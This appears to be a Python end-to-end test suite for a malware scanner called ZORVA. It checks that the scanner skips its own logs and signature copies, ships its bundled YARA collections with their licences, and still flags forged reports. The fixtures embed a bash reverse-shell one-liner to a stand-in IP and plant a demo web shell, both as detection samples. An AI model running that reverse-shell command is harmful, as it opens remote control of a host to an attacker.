"""The default base never reports the scanner's own files: the logs and CSV
lists of an earlier run, and copies of its own signature files; and it
carries the bundled public YARA collections with their licences."""
import hashlib
import json
import os
import re
import shutil
import subprocess
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from zorvatest import CORE, SOURCE  # noqa: E402

BASE = os.path.join(SOURCE, "signatures", "signature-base")
BUILD = os.environ.get("ZORVA_BUILD_DIR", os.path.join(SOURCE, "build"))
SELFCONTAINED = os.path.join(BUILD, "zorva-core-selfcontained")
OWN_LIST = os.path.join(BASE, "iocs", "trusted-hashes-own-signatures.txt")
FINDING_LEVELS = ("Notice", "Warning", "Alert")
OWN_REPORT = "File is a MAVO or ZORVA log file (YARA match)"

# Text the default rules report (a reverse shell): the ordinary files below
# carry it and must stay findings.
REVSHELL = "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n"

# Ordinary files that look a little like the scanner's outputs but are not
# theirs: each must still be reported for the reverse shell it carries.
ORDINARY = {
    # a scan log quoted in the middle of a notes file
    "notes.txt": "Seen in the report:\n2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Alert: MODULE: Filescan "
                 "MESSAGE: Malicious file found\n" + REVSHELL,
    # a syslog file holding forwarded scanner lines (syslog header first)
    "forwarded.log": "Dec 15 03:00:00 web01/10.0.0.1 ZORVA: Info: MODULE: Init MESSAGE: ZORVA Core Version: 1\n"
                     + REVSHELL,
    # JSON whose first member is not the scanner's layout
    "events.json": '{"scanner":"ZORVA","note":"x"}\n' + REVSHELL,
    # CSV with upper-case hashes and no score column
    "hashes.csv": "D41D8CD98F00B204E9800998ECF8427E,/tmp/x\n" + REVSHELL,
    # CSV-like text without the final line break
    "list.txt": "d41d8cd98f00b204e9800998ecf8427e," + REVSHELL.strip() + ",80",
}


def run_scan(core, workdir, log, csv, *args):
    env = dict(os.environ, TERM="dumb")
    r = subprocess.run([core, "--nodoublecheck", "-a", "FileScan", "-l", log, "-o", csv, *args],
                       capture_output=True, timeout=600, env=env, cwd=workdir)
    return r


def json_events(path):
    with open(path, encoding="utf-8") as f:
        return [json.loads(line) for line in f if line.strip()]


def findings_below(events, root):
    return [e for e in events if e.get("level") in FINDING_LEVELS and e.get("module") in ("Filescan", "LogScan")
            and (e.get("file") or e.get("object") or "").startswith(root + os.sep)]


class PreviousReports(unittest.TestCase):
    """The logs (text, key-value, JSON) and CSV lists of an earlier run lie in the scanned tree."""

    @classmethod
    def setUpClass(cls):
        if not CORE or not os.path.exists(CORE):
            raise unittest.SkipTest("scanner not built")
        cls.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        host = os.path.join(cls.tmp, "host")
        shutil.copytree(os.path.join(SOURCE, "demo", "host"), host, symlinks=True)
        cls.tree = os.path.join(cls.tmp, "tree")
        reports = os.path.join(cls.tree, "root")
        os.makedirs(reports)
        cls.reports = []
        for name, extra in (("text", []), ("keyval", ["--keyval", "-i", "case 7"]),
                            ("json", ["--json-file", "--debug", "--allreasons"])):
            log = os.path.join(reports, "web01_zorva_%s.log" % name)
            csv = os.path.join(reports, "web01_zorva_%s.csv" % name)
            r = run_scan(CORE, cls.tmp, log, csv, "-p", host, *extra)
            assert r.returncode == 0, r.stdout[-2000:]
            assert os.path.getsize(csv) > 0, "the demo run found nothing"
            cls.reports += [log, csv]
        # Renamed copies: a file is known by its content, not its name.
        shutil.copy(cls.reports[0], os.path.join(reports, "old-scan.txt"))
        cls.reports.append(os.path.join(reports, "old-scan.txt"))
        cls.ordinary = []
        for name, text in ORDINARY.items():
            path = os.path.join(cls.tree, "home", name)
            os.makedirs(os.path.dirname(path), exist_ok=True)
            with open(path, "w") as f:
                f.write(text)
            cls.ordinary.append(path)
        # --intense: the CSV and JSON files are content-scanned too. The log
        # scan is off: this is about the file scan of the default base.
        cls.log = os.path.join(cls.tmp, "second.log")
        cls.result = run_scan(CORE, cls.tmp, cls.log, os.path.join(cls.tmp, "second.csv"), "--json-file",
                              "--intense", "--nologscan", "-p", cls.tree)
        cls.events = json_events(cls.log)

    @classmethod
    def tearDownClass(cls):
        shutil.rmtree(cls.tmp, ignore_errors=True)

    def test_run_ends_cleanly(self):
        self.assertEqual(self.result.returncode, 0, self.result.stdout[-2000:])

    def test_reports_are_recognised_and_not_reported(self):
        found = {e["file"] for e in findings_below(self.events, self.tree)}
        own = {e["file"] for e in self.events if e.get("message") == OWN_REPORT}
        for path in self.reports:
            with self.subTest(report=os.path.basename(path)):
                self.assertIn(path, own)
                self.assertNotIn(path, found)

    def test_ordinary_files_stay_findings(self):
        found = {e["file"] for e in findings_below(self.events, self.tree)}
        own = {e["file"] for e in self.events if e.get("message") == OWN_REPORT}
        for path in self.ordinary:
            with self.subTest(file=os.path.basename(path)):
                self.assertNotIn(path, own)
                self.assertIn(path, found)

    def test_demo_files_are_not_taken_for_reports(self):
        demo = os.path.join(SOURCE, "demo", "host")
        r = run_scan(CORE, self.tmp, os.path.join(self.tmp, "demo.log"), os.path.join(self.tmp, "demo.csv"),
                     "--json-file", "--intense", "--nologscan", "-p", demo)
        self.assertEqual(r.returncode, 0)
        own = [e for e in json_events(os.path.join(self.tmp, "demo.log")) if e.get("message") == OWN_REPORT]
        self.assertEqual(own, [])


class OwnSignatureFiles(unittest.TestCase):
    """Copies of the base (a checkout, a second installation) are never findings of the base."""

    def setUp(self):
        self.tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        self.tree = os.path.join(self.tmp, "tree")
        shutil.copytree(os.path.join(SOURCE, "signatures"), os.path.join(self.tree, "checkout", "signatures"))
        shutil.copytree(os.path.join(SOURCE, "config"), os.path.join(self.tree, "checkout", "config"))
        shutil.copytree(BASE, os.path.join(self.tree, "opt", "zorva2", "signature-base"))

    def tearDown(self):
        shutil.rmtree(self.tmp, ignore_errors=True)

    def check_silent(self, core):
        if not os.path.exists(core):
            self.skipTest("not built: %s" % core)
        for mode in ([], ["--intense"]):
            with self.subTest(core=os.path.basename(core), mode=mode):
                log = os.path.join(self.tmp, "scan.log")
                r = run_scan(core, self.tmp, log, os.path.join(self.tmp, "scan.csv"), "--json-file", "--sigma",
                             "-p", self.tree, *mode)
                self.assertEqual(r.returncode, 0, r.stdout[-2000:])
                found = findings_below(json_events(log), self.tree)
                self.assertEqual([(e["level"], e.get("file") or e.get("object")) for e in found], [])

    def test_copies_of_the_base_are_silent(self):
        self.check_silent(CORE)

    def test_copies_of_the_base_are_silent_for_the_selfcontained_scanner(self):
        self.check_silent(SELFCONTAINED)

    def test_the_list_of_own_files_is_current(self):
        want = {}
        for top, rel in ((os.path.join(SOURCE, "signatures"), "signature-base"), (SOURCE, "config")):
            for d, _, files in os.walk(os.path.join(top, rel)):
                for name in files:
                    path = os.path.join(d, name)
                    if path == OWN_LIST:
                        continue
                    with open(path, "rb") as f:
                        want[os.path.relpath(path, top)] = hashlib.sha256(f.read()).hexdigest()
        got = {}
        with open(OWN_LIST) as f:
            for line in f:
                if line.startswith("#"):
                    continue
                h, _, desc = line.rstrip("\n").partition(";")
                got[desc.split(": ", 1)[1]] = h
        self.assertEqual(got, want, "run scripts/update-own-signature-hashes.sh")


class BundledCollections(unittest.TestCase):
    """The public YARA collections ship with their licences and load with the base."""

    def test_licences_and_attribution(self):
        ydir = os.path.join(BASE, "yara")
        for name, holder in (("reversinglabs", "ReversingLabs"), ("bartblaze", "Bart")):
            with self.subTest(collection=name):
                with open(os.path.join(ydir, "LICENSE." + name)) as f:
                    text = f.read()
                self.assertIn("Permission is hereby granted, free of charge", text)
                self.assertIn(holder, text)
                with open(os.path.join(ydir, name + ".yar")) as f:
                    head = f.read(600)
                self.assertIn("MIT licence (LICENSE.%s" % name, head)

    def test_every_rule_of_the_collections_is_bundled(self):
        ydir = os.path.join(BASE, "yara")
        with open(os.path.join(SOURCE, "signatures", "README.md")) as f:
            readme = f.read()
        for name, folder in (("reversinglabs", "reversinglabs/yara"), ("bartblaze", "bartblaze/rules")):
            src = set()
            for d, _, files in os.walk(os.path.join(SOURCE, "third_party", "testdata", "yara", folder)):
                for fn in files:
                    if fn.endswith((".yar", ".yara")):
                        with open(os.path.join(d, fn), encoding="utf-8", errors="replace") as f:
                            src |= set(re.findall(r"^\s*(?:private\s+|global\s+)*rule\s+(\w+)", f.read(), re.M))
            with open(os.path.join(ydir, name + ".yar"), encoding="utf-8", errors="replace") as f:
                bundled = set(re.findall(r"^\s*(?:private\s+|global\s+)*rule\s+(\w+)", f.read(), re.M))
            with self.subTest(collection=name):
                for rule in sorted(src - bundled):
                    self.assertIn("`%s`" % rule, readme, "left out without a note")
                self.assertGreater(len(bundled), 100)

    def test_scanner_loads_them(self):
        if not CORE or not os.path.exists(CORE):
            self.skipTest("scanner not built")
        tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        try:
            os.makedirs(os.path.join(tmp, "empty"))
            r = run_scan(CORE, tmp, os.path.join(tmp, "s.log"), os.path.join(tmp, "s.csv"), "--debug",
                         "-p", os.path.join(tmp, "empty"))
            out = r.stdout.decode("utf-8", "replace")
            self.assertEqual(r.returncode, 0, out[-2000:])
            for name in ("reversinglabs.yar", "bartblaze.yar", "zorva-own-reports.yar"):
                self.assertIn("Adding rule set from %s as 'default' type" % name, out)
            self.assertIn("Rule Set Sizes default: 1, log: 1, reg: 0, key: 1, prc: 0", out)
        finally:
            shutil.rmtree(tmp, ignore_errors=True)


class ForgedReports(unittest.TestCase):
    """The demo web shell behind a report's first line, or in a CSV list's
    shape, is still reported: only a whole report is the scanner's own."""

    def test_demo_web_shell_with_a_forged_header_still_alerts(self):
        if not CORE or not os.path.exists(CORE):
            self.skipTest("scanner not built")
        with open(os.path.join(SOURCE, "demo", "host", "var", "www", "html", "uploads", "img.php"), "rb") as f:
            shell = f.read()
        header = b"2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Info: MODULE: Init MESSAGE: ZORVA Core Version: 1\n"
        tmp = tempfile.mkdtemp(prefix="zorva-e2e-")
        try:
            tree = os.path.join(tmp, "tree")
            os.makedirs(tree)
            planted = {"img.php": header + shell, "img2.php": b"," + shell + b",1\n"}
            for name, data in planted.items():
                with open(os.path.join(tree, name), "wb") as f:
                    f.write(data)
            log = os.path.join(tmp, "scan.log")
            r = run_scan(CORE, tmp, log, os.path.join(tmp, "scan.csv"), "--json-file", "--allreasons",
                         "--nologscan", "-p", tree)
            self.assertEqual(r.returncode, 0, r.stdout[-2000:])
            events = json_events(log)
            self.assertEqual([e["file"] for e in events if e.get("message") == OWN_REPORT], [])
            found = {e["file"]: e for e in findings_below(events, tree)}
            for name in planted:
                with self.subTest(file=name):
                    e = found.get(os.path.join(tree, name))
                    self.assertIsNotNone(e, "not reported")
                    self.assertEqual(e["level"], "Alert")
                    reasons = [v for k, v in e.items() if k.startswith("reason_")]
                    self.assertIn("forged scanner log header", reasons)
        finally:
            shutil.rmtree(tmp, ignore_errors=True)


if __name__ == "__main__":
    unittest.main()
